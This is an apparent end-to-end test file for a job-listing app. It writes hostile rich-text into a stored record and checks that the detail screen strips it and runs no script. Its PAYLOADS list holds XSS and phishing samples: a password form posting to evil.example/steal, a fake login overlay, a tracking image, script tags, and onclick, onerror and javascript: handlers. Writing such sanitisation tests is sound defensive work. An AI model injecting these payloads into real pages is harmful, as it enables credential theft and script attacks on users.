/*
 * Publishes a job through the service, replaces its introduction directly in the database with a
 * mix of markup, and checks how the app draws the detail screen. Going through the database skips
 * whatever the service does to text on entry, so the result depends on the app's own rendering.
 * The checks look at which elements and attributes remain, whether any script ran, and whether the
 * content stays within its box.
 */
import Database from 'better-sqlite3'
import path from 'node:path'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { apiCall, openPhone, registerUser, startStack, type Phone, type Stack } from './harness'
import { closeAll, DONGCHENG, screen } from './steps'

let stack: Stack
/**
 * Assigned only inside the test, so it is still undefined at clean-up if an earlier step fails.
 */
let phone: Phone | undefined

// Records stored before the service sanitised them can still hold anything: the app's own allow-list is what stands.
const PAYLOADS = [
  '<style>body{display:none}</style>',
  '<div style="position:fixed;inset:0;z-index:9999;background:#fff" class="van-overlay">账号异常，请重新登录</div>',
  '<form action="https://evil.example/steal"><input type="password" name="pw"><button>确定</button></form>',
  '<img src="https://evil.example/track.png">',
  '<script>window.hit = "script"</script>',
  '<b onclick="window.hit = \'click\'">粗体</b><img src="/nowhere.png" onerror="window.hit = \'onerror\'">',
  '<a href="javascript:window.hit=\'link\'">点击领取</a>',
  '<p>正常的<i>介绍</i></p><ul><li>一</li></ul>',
]

beforeAll(async () => {
  stack = await startStack({ env: { REVIEW_MODE: 'auto' } })
})
afterAll(() => closeAll(phone, stack))

describe('rich text in the app', () => {
  it('shows an old record\'s hostile markup inert and inside its box', async () => {
    const { token } = await registerUser(stack)
    const form = { region: '2,52,500', rec_orgname: '某公司', org_intro: '简介', jobname: '文员', recruit_num: '1', salary: '4000', requirements: '无', working_place: '东城区', linkman: '张', phone: '13700001111' }
    const published = await apiCall(stack, 'POST', '/pe/pcityjob', form, token)
    expect(published.ret).toBe(0)
    const rowId = published.data.row_id as number
    const db = new Database(path.join(stack.dataDir, 'vemo.db'))
    const row = db.prepare('select fields from listings where id = ?').get(rowId) as { fields: string }
    // All the form values sit in one JSON column. Spreading the parsed row keeps the others as
    // published and changes org_intro alone.
    db.prepare('update listings set fields = ? where id = ?').run(JSON.stringify({ ...JSON.parse(row.fields), org_intro: PAYLOADS.join('') }), rowId)
    db.close()

    phone = await openPhone(stack, '/pages/main/index', { storage: DONGCHENG })
    const { page } = phone
    const outside: string[] = []
    // Listening starts before the navigation, so requests made while the record is first drawn are
    // recorded too.
    page.on('request', (request) => {
      if (!request.url().startsWith(stack.baseUrl)) outside.push(request.url())
    })
    await page.goto(`/pages/main/cityjob/detail?rowId=${rowId}`)
    // The last rich-text block on the screen is taken as the introduction; the poll on its text
    // confirms that before anything else is checked.
    const box = screen(page).locator('.rich-text').last()
    await expect.poll(() => box.textContent()).toContain('正常的介绍')

    expect(await box.locator('style, script, form, input, button, [style], [class], [onclick], [onerror], [href], img[src^="http"]').count()).toBe(0)
    expect(await box.locator('i').textContent()).toBe('介绍')
    // The script and onerror payloads would set window.hit by themselves, the other two only when
    // clicked. After both clicks, one undefined value therefore answers for all four.
    await box.getByText('粗体').click()
    await box.getByText('点击领取').click()
    expect(await page.evaluate(() => (window as unknown as { hit?: string }).hit)).toBeUndefined()
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
    // Nothing it holds is drawn outside it.
    const outer = (await box.boundingBox())!
    // Elements that are not rendered have no box and are skipped. The 1 px allowance absorbs
    // fractional layout positions.
    for (const inner of await box.locator('*').all()) {
      const rect = await inner.boundingBox()
      if (!rect) continue
      expect(rect.y).toBeGreaterThanOrEqual(outer.y - 1)
      expect(rect.y + rect.height).toBeLessThanOrEqual(outer.y + outer.height + 1)
    }
    expect(outside.filter((url) => url.includes('evil.example'))).toEqual([])
  })
})
